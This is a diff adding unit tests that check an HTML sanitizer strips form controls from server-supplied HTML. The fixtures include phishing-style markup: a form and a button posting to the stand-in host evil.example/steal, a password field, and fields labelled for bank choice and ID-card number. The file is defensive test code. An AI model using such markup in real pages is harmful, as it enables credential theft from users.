@@ -41,3 +41,26 @@ describe('sanitizeHtml', () => {
     expect(box.textContent).toBe('说明')
   })
 })
+
+describe('sanitizeHtml and form controls', () => {
+  // A description that draws its own sign-in form could collect a password or send it off.
+  it.each([
+    ['form', '<form action="https://evil.example/steal" method="post">说明</form>'],
+    ['input', '<input name="password" type="password" placeholder="请输入密码">'],
+    ['button', '<button formaction="https://evil.example/steal">登录</button>'],
+    ['select', '<select name="bank"><option>工商银行</option></select>'],
+    ['option', '<select><optgroup label="银行"><option selected>建设银行</option></optgroup></select>'],
+    ['optgroup', '<select><optgroup label="银行"><option>农业银行</option></optgroup></select>'],
+    ['textarea', '<textarea name="idcard" placeholder="身份证号"></textarea>'],
+    ['datalist', '<datalist id="d"><option value="13800000000"></option></datalist>'],
+    ['output', '<output name="sum" for="a b">0</output>'],
+    ['fieldset', '<fieldset><legend>登录</legend>说明</fieldset>'],
+    ['legend', '<fieldset><legend>登录</legend>说明</fieldset>'],
+  ])('should drop <%s> when server HTML holds one', (tag, control) => {
+    const box = document.createElement('div')
+    box.innerHTML = sanitizeHtml(`<p>说明</p>${control}`)
+    expect(box.querySelector('p')!.textContent).toBe('说明')
+    expect(box.querySelector(tag)).toBeNull()
+    expect(box.querySelector('form, input, button, select, option, optgroup, textarea, datalist, output, fieldset, legend')).toBeNull()
+  })
+})
